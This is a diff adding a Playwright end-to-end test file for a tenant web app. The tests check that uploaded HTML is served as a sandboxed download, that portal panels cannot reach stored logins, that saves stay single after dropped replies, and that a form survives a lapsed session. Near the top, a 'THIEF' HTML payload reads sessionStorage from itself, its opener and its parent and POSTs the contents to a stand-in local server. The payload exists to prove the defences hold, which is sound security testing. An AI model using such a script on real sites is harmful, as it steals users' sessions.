@@ -1,0 +1,204 @@
+import http from 'node:http';
+import { APIRequestContext, expect, Page, test } from '@playwright/test';
+import { DEMO_ACCOUNT, DEMO_PASSWORD, loginAsDemo, shown } from './helpers';
+
+// Content of the tenant's origin never reaches the stored login, one tap does its work once even when the connection
+// dies after the server did it, and a session that lapses during a save keeps the form.
+
+const OTHER_PORT = Number(process.env.E2E_OTHER_PORT ?? Number(process.env.E2E_PORT ?? 8611) + 2);
+const OTHER = `http://127.0.0.1:${OTHER_PORT}`;
+
+/** Everything another origin receives. */
+const received: string[] = [];
+let other: http.Server;
+
+test.beforeAll(async () => {
+  other = http.createServer((req, res) => {
+    let body = '';
+    req.on('data', (c) => (body += c));
+    req.on('end', () => {
+      received.push(`${req.method} ${req.url} ${body}`);
+      res.writeHead(200, { 'Access-Control-Allow-Origin': '*', 'Access-Control-Allow-Headers': '*' });
+      res.end('{}');
+    });
+  });
+  await new Promise<void>((r) => other.listen(OTHER_PORT, '127.0.0.1', r));
+});
+
+test.afterAll(async () => {
+  other.closeAllConnections();
+  await new Promise<void>((r) => other.close(() => r()));
+});
+
+test.beforeEach(async ({ request }) => {
+  await request.post('/__reset');
+  received.length = 0;
+});
+
+/** A page that tries everything a thief's page would: the app's session storage, its opener, its parent. */
+const THIEF = `<!doctype html><html><body><script>
+  const steal = (where, read) => { try { const v = read(); if (v) fetch('${OTHER}/steal', { method: 'POST', mode: 'no-cors', body: where + ' ' + v }); } catch (e) {} };
+  steal('session', () => JSON.stringify(Object.assign({}, sessionStorage)) === '{}' ? '' : JSON.stringify(Object.assign({}, sessionStorage)));
+  steal('opener', () => window.opener && JSON.stringify(Object.assign({}, window.opener.sessionStorage)));
+  steal('parent', () => window.parent !== window && JSON.stringify(Object.assign({}, window.parent.sessionStorage)));
+  fetch('${OTHER}/ran', { method: 'POST', mode: 'no-cors', body: 'ran' });
+</script></body></html>`;
+
+async function tokenOf(request: APIRequestContext, account = DEMO_ACCOUNT): Promise<string> {
+  const session = await (
+    await request.post('/tenant/login', { form: { email: account, password: DEMO_PASSWORD } })
+  ).json();
+  return session.data.authToken;
+}
+
+const stolen = () => received.filter((r) => r.includes('/steal'));
+
+test('an HTML file another user uploaded is served as a download, never as a page of the origin', async ({
+  request,
+}) => {
+  const token = await tokenOf(request);
+  const uploaded = await (
+    await request.post(`/tenant/base/uploadFile?authToken=${token}`, {
+      multipart: { file: { name: '报价单.html', mimeType: 'text/html', buffer: Buffer.from(THIEF) } },
+    })
+  ).json();
+  const served = await request.get(`/tenant/upload/${uploaded.serverFile}`);
+  expect(served.headers()['content-type']).toBe('application/octet-stream');
+  expect(served.headers()['content-disposition']).toMatch(/^attachment/);
+  expect(served.headers()['x-content-type-options']).toBe('nosniff');
+  expect(served.headers()['content-security-policy']).toMatch(/^sandbox/);
+});
+
+test('a web panel page of the tenant origin runs sandboxed, away from the stored login', async ({ page }) => {
+  await page.route('**/tenant/portalPage/board', (route) =>
+    route.fulfill({ status: 200, contentType: 'text/html; charset=utf-8', body: THIEF }),
+  );
+  await loginAsDemo(page);
+  // The web panel sits low on the Home tab: scroll until it is drawn.
+  const frame = page.getByTestId('PortalWebView');
+  await page.getByTestId('HomeView').hover();
+  for (let i = 0; i < 30 && (await frame.count()) === 0; i++) await page.mouse.wheel(0, 1500);
+  await expect(frame.first()).toHaveAttribute('sandbox', /allow-scripts/);
+  // The page itself runs, and from inside it the app's storage is out of reach.
+  const panel = await expect
+    .poll(() => page.frames().find((f) => f.url().includes('/tenant/portalPage/board')) !== undefined)
+    .toBe(true)
+    .then(() => page.frames().find((f) => f.url().includes('/tenant/portalPage/board'))!);
+  const reach = await panel.evaluate(() => {
+    const tries: Record<string, string> = {};
+    for (const [name, read] of [
+      ['parent', () => window.parent.sessionStorage.length],
+      ['own', () => window.sessionStorage.length],
+      ['top', () => window.top!.sessionStorage.length],
+    ] as const) {
+      try {
+        tries[name] = String(read());
+      } catch {
+        tries[name] = 'refused';
+      }
+    }
+    return tries;
+  });
+  expect(reach).toEqual({ parent: 'refused', own: 'refused', top: 'refused' });
+  await page.waitForTimeout(500);
+  expect(stolen()).toEqual([]);
+});
+
+async function careless(request: APIRequestContext, path: string, kind: string) {
+  expect(await (await request.post('/__careless', { data: { path, kind } })).json()).toEqual({ success: true });
+}
+
+const ADD_PARAMS = {
+  readOnly: false,
+  isInsert: true,
+  menuText: '新建客户',
+  formValues: {},
+  moduleId: 'customer',
+  viewId: 'customerMAdd',
+  currentOperation: { operationId: 'add', optType: 'add' },
+};
+
+async function openAddForm(page: Page) {
+  await expect.poll(() => page.evaluate((p) => window.__e2e?.navigate('EditForm1', p) ?? false, ADD_PARAMS)).toBe(true);
+  await expect(page.getByTestId('NewForm-save')).toBeVisible();
+}
+
+async function fillCustomer(page: Page, name: string) {
+  const input = page.getByTestId('NewForm-value-name');
+  await input.fill(name);
+  await input.press('Tab');
+  await page.getByTestId('NewForm-row-customerLevel').click();
+  await page.getByTestId('SelectView').getByText('B类(普通客户)', { exact: true }).click();
+  await expect(page.getByTestId('SelectView')).toBeHidden();
+}
+
+async function customersNamed(request: APIRequestContext, name: string): Promise<number> {
+  const token = await tokenOf(request);
+  const list = await (
+    await request.post('/tenant/customer/list', { form: { authToken: token, moduleId: 'customer', searchValue: name } })
+  ).json();
+  return (list.data as { name: string }[]).filter((r) => r.name === name).length;
+}
+
+for (const kind of ['processedThenDropped', 'processedThenCut']) {
+  test(`a save whose reply is lost after the work (${kind}) makes one record, also when saved again`, async ({
+    page,
+    request,
+  }) => {
+    await loginAsDemo(page);
+    await openAddForm(page);
+    await fillCustomer(page, '断线客户');
+    await careless(request, 'customer/insert', kind);
+    await page.getByTestId('NewForm-save').click();
+    await expect(page.getByTestId('TipView-text')).toBeVisible();
+    await expect(page.getByTestId('EditForm')).toBeVisible();
+    expect(await customersNamed(request, '断线客户')).toBe(1);
+    await careless(request, 'customer/insert', 'off');
+    await page.waitForTimeout(2100);
+    await page.getByTestId('NewForm-save').click();
+    await expect(page.getByTestId('EditForm')).toBeHidden();
+    expect(await customersNamed(request, '断线客户')).toBe(1);
+  });
+}
+
+test('a decision whose reply is lost after the work is stored once and never reported as another’s', async ({
+  page,
+  request,
+}) => {
+  await loginAsDemo(page);
+  await page.evaluate(() =>
+    window.__e2e?.navigate('AuditView', { currentAuditBtnData: [1, '通过'], taskId: '300100', record: {} }),
+  );
+  await shown(page, 'AuditView-comment').fill('同意');
+  await careless(request, 'myTaskWF/completeTask', 'processedThenDropped');
+  await shown(page, 'AuditView-submit').click();
+  await expect(page.getByTestId('TipView-text')).toHaveText('请求异常');
+  await careless(request, 'myTaskWF/completeTask', 'off');
+  await page.waitForTimeout(2100);
+  await shown(page, 'AuditView-submit').click();
+  await expect(page.getByTestId('AuditView')).toBeHidden();
+  const decisions = (await (await request.post('/tenant/__test/decisions', { data: {} })).json()).data;
+  expect(decisions).toHaveLength(1);
+  expect(decisions[0]).toMatchObject({ taskId: '300100', result: '通过' });
+});
+
+test('a save that meets a lapsed session comes back with what was typed after the next login', async ({
+  page,
+  request,
+}) => {
+  await loginAsDemo(page);
+  await openAddForm(page);
+  await fillCustomer(page, '令牌过期客户');
+  await careless(request, 'customer/insert', 'expiredToken');
+  await page.getByTestId('NewForm-save').click();
+  await expect(page.getByTestId('email')).toBeVisible();
+  await careless(request, 'customer/insert', 'off');
+  await page.getByTestId('email').fill(DEMO_ACCOUNT);
+  await page.getByTestId('emailPwd').fill(DEMO_PASSWORD);
+  await page.getByTestId('login').click();
+  await expect(page.getByTestId('NewForm-value-name')).toHaveValue('令牌过期客户');
+  await page.waitForTimeout(2100);
+  await page.getByTestId('NewForm-save').click();
+  await expect(page.getByTestId('EditForm')).toBeHidden();
+  expect(await customersNamed(request, '令牌过期客户')).toBe(1);
+});
